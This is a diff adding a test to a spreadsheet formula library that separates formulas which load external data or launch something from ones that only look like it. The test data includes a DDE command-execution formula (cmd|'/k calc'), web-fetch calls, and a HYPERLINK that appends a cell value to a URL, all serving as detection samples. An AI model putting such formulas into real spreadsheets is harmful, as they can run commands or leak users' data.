@@ -5,6 +5,7 @@ import { openTablePackage } from '../table-package.ts';
 import { formulaPlan } from './formula-plan.ts';
 import { createFormulaReferenceResolver } from './formula-references.ts';
 import { shiftedFormula } from './formula-text.ts';
+import { liveFormulaTest } from './live-formulas.ts';
 
 const resolve = createFormulaReferenceResolver([
   { name: '税率', formula: 'T!$A$1:$A$9' },
@@ -44,6 +45,39 @@ test.each([
   ['T!A1', 'A1', '#REF!'],
 ])('shifts %s from B2 to %s', (formula, to, shifted) => {
   expect(shiftedFormula(formula, 'B2', to)).toBe(shifted);
+});
+
+test('tells the formulas that load or start something from those that only look like it', () => {
+  const isLive = liveFormulaTest([
+    { name: '汇率', formula: '中间价*2' },
+    { name: '中间价', formula: "'C:\\账\\[a.xlsx]价'!$A$1" },
+    { name: '税率', formula: 'T!$A$1' },
+  ]);
+  const live = [
+    '_xlfn.WEBSERVICE("http://a.example")',
+    'SUM(1,IMAGE(A1))',
+    'HYPERLINK("http://a.example/?n="&A2,"打开")',
+    'HYPERLINK(A2)',
+    'HYPERLINK("C:\\\\张三案\\\\a.pdf")',
+    '[1]名单!A1',
+    "'[2]My sheet'!A1",
+    '[1]!x',
+    "cmd|'/k calc'!A0",
+    'Excel|Book1!r1c1',
+    '汇率+1',
+    'IFERROR(__xludf.DUMMYFUNCTION("IMPORTDATA(""http://a.example"")"),"5")',
+  ];
+  const still = [
+    'HYPERLINK("https://a.example/","打开")',
+    `HYPERLINK("#'"&A2&"'!A1","打开")`,
+    '"WEBSERVICE(1)"&税率',
+    "表1[单价|税]*'a|b'!A1",
+    '表1[[#This Row],[1]]*T!A1',
+    '[0]!宏1',
+    '_xlfn.DISPIMG("ID_1",1)',
+    'MYIMAGE(1)',
+  ];
+  expect([...live, ...still].filter(isLive)).toEqual(live);
 });
 
 test('follows a chain that runs upwards: to its end in memory, for 64 passes on disk', async () => {
